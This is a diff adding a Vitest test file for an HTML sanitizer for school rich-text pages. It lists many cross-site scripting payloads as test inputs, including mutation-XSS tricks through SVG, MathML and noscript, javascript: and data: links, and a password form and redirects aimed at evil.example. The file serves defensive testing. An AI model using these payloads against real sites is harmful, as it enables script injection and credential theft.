@@ -1,0 +1,121 @@
+// @vitest-environment jsdom
+import { describe, expect, it, vi } from 'vitest'
+import { sanitize, type RichKind } from './sanitize'
+
+const KINDS: RichKind[] = ['schoolIntro', 'brochure', 'agreement', 'article']
+const ALLOWED = new Set([
+  'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'p', 'br', 'ul', 'ol', 'li', 'em', 'i', 'strong', 'b', 'u',
+  'span', 'div', 'blockquote', 'table', 'thead', 'tbody', 'tr', 'th', 'td', 'img', 'a',
+])
+const ATTRS: Record<string, string[]> = {
+  td: ['colspan', 'rowspan'], th: ['colspan', 'rowspan'],
+  img: ['src', 'alt', 'width', 'height'], a: ['href', 'rel', 'target'],
+}
+
+/**
+ * Parses the output as the page will (a second parse is where mutation XSS
+ * shows) and lists everything that could act: unknown tags, attributes
+ * outside the tag's list, and non-http(s) addresses.
+ */
+function activeParts(html: string): string[] {
+  const host = document.createElement('div')
+  host.innerHTML = html
+  const found: string[] = []
+  for (const el of host.querySelectorAll('*')) {
+    const tag = el.localName
+    if (!ALLOWED.has(tag) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}>`)
+    for (const attr of el.getAttributeNames()) {
+      if (!(ATTRS[tag] ?? []).includes(attr)) found.push(`${tag}[${attr}]`)
+    }
+    const href = el.getAttribute('href')
+    if (href !== null && !/^https?:\/\//i.test(href)) found.push(`href=${href}`)
+    const src = el.getAttribute('src')
+    if (src !== null && /^\s*[a-z][a-z0-9+.-]*:/i.test(src) && !/^https?:/i.test(src)) found.push(`src=${src}`)
+  }
+  return found
+}
+
+describe.each(KINDS)('sanitize(%s) removes active content', (kind) => {
+  it.each([
+    ['script tag', '<p>a</p><script>alert(1)</script>'],
+    ['script in caps', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
+    ['img onerror', '<img src=x onerror=alert(1)>'],
+    ['onclick', '<p onclick="alert(1)">tap</p>'],
+    ['javascript: link', '<a href="javascript:alert(1)">x</a>'],
+    ['javascript: with tab and entities', '<a href="jav&#x09;ascript&colon;alert(1)">x</a>'],
+    ['relative link', '<a href="/lsapi/user/logout">x</a>'],
+    ['protocol-relative link', '<a href="//evil.example">x</a>'],
+    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
+    ['data: img', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
+    ['javascript: img', '<img src="javascript:alert(1)">'],
+    ['svg onload', '<svg onload=alert(1)><circle r=1></circle></svg>'],
+    ['svg script', '<svg><script>alert(1)</script></svg>'],
+    ['svg foreignObject', '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>'],
+    ['mathml mglyph style', '<math><mi><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;"></style></mglyph></mi></math>'],
+    ['mathml mtext form', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
+    ['svg p style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
+    ['noscript trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
+    ['iframe', '<iframe src="https://evil.example"></iframe>'],
+    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
+    ['css url in style attribute', '<p style="background:url(javascript:alert(1))">x</p>'],
+    ['style tag', '<style>body{background:url("https://evil.example/t")}</style><p>x</p>'],
+    ['form and input', '<form action="https://evil.example"><input name="pwd"><button>go</button></form>'],
+    ['object', '<object data="https://evil.example/x.swf"></object>'],
+    ['embed', '<embed src="https://evil.example/x.swf">'],
+    ['base', '<base href="https://evil.example/"><a href="https://ok.example">x</a>'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
+    ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
+    ['template', '<template><img src=x onerror=alert(1)></template>'],
+    ['DOM clobbering', '<img name="getElementById" src="https://ok.example/a.png"><p id="location">x</p>'],
+    ['class and data attributes', '<div class="van-overlay" data-x="1">x</div>'],
+    ['target on its own', '<a target="_self" href="javascript:void(0)">x</a>'],
+  ])('%s', (_label, input) => {
+    const out = sanitize(input, kind)
+    expect(activeParts(out)).toEqual([])
+    expect(out).not.toMatch(/alert\(1\)|evil\.example|javascript:|<script|<style|onerror|onload/i)
+  })
+})
+
+describe('sanitize keeps formatting', () => {
+  it.each([
+    ['heading and paragraph', '<h2>招生简章</h2><p>第一段<br>第二行</p>', '<h2>招生简章</h2><p>第一段<br>第二行</p>'],
+    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
+    ['emphasis', '<p><strong>重</strong><em>斜</em><u>下</u><b>b</b><i>i</i><span>s</span></p>',
+      '<p><strong>重</strong><em>斜</em><u>下</u><b>b</b><i>i</i><span>s</span></p>'],
+    ['blockquote and div', '<div><blockquote>引用</blockquote></div>', '<div><blockquote>引用</blockquote></div>'],
+    ['table cells with spans',
+      '<table><thead><tr><th colspan="2">专业</th></tr></thead><tbody><tr><td rowspan="2">计算机</td><td>80</td></tr></tbody></table>',
+      '<table><thead><tr><th colspan="2">专业</th></tr></thead><tbody><tr><td rowspan="2">计算机</td><td>80</td></tr></tbody></table>'],
+    ['https picture', '<img src="https://img.example.cn/a.png" alt="校园" width="300" height="200">',
+      '<img src="https://img.example.cn/a.png" alt="校园" width="300" height="200">'],
+    ['same-origin picture', '<img src="/upload/a.png">', '<img src="/upload/a.png">'],
+    ['http link gets rel and target', '<a href="http://www.example.edu.cn/">官网</a>',
+      '<a href="http://www.example.edu.cn/" target="_blank" rel="noopener noreferrer">官网</a>'],
+    ['style dropped, text kept', '<p style="color:red">红</p>', '<p>红</p>'],
+    ['disallowed wrapper dropped, text kept', '<form><p>表单里的字</p></form>', '<p>表单里的字</p>'],
+    ['unsafe link keeps its text', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
+    ['unsafe picture removed', '<p>前<img src="data:image/png;base64,AAAA">后</p>', '<p>前后</p>'],
+    ['bad size dropped', '<img src="https://a.example/x.png" width="100px;x">', '<img src="https://a.example/x.png">'],
+    ['plain text escaped', '1 < 2 & 3', '1 &lt; 2 &amp; 3'],
+  ])('%s', (_label, input, expected) => {
+    for (const kind of KINDS) expect(sanitize(input, kind)).toBe(expected)
+  })
+
+  it('answers "" for empty or missing input', () => {
+    expect(sanitize('', 'brochure')).toBe('')
+    expect(sanitize(undefined as unknown as string, 'brochure')).toBe('')
+  })
+})
+
+describe('sanitize without a DOM', () => {
+  it('answers "" rather than the raw text', async () => {
+    vi.resetModules()
+    vi.stubGlobal('window', undefined)
+    try {
+      const fresh = await import('./sanitize')
+      expect(fresh.sanitize('<img src=x onerror=alert(1)>', 'article')).toBe('')
+    } finally {
+      vi.unstubAllGlobals()
+    }
+  })
+})
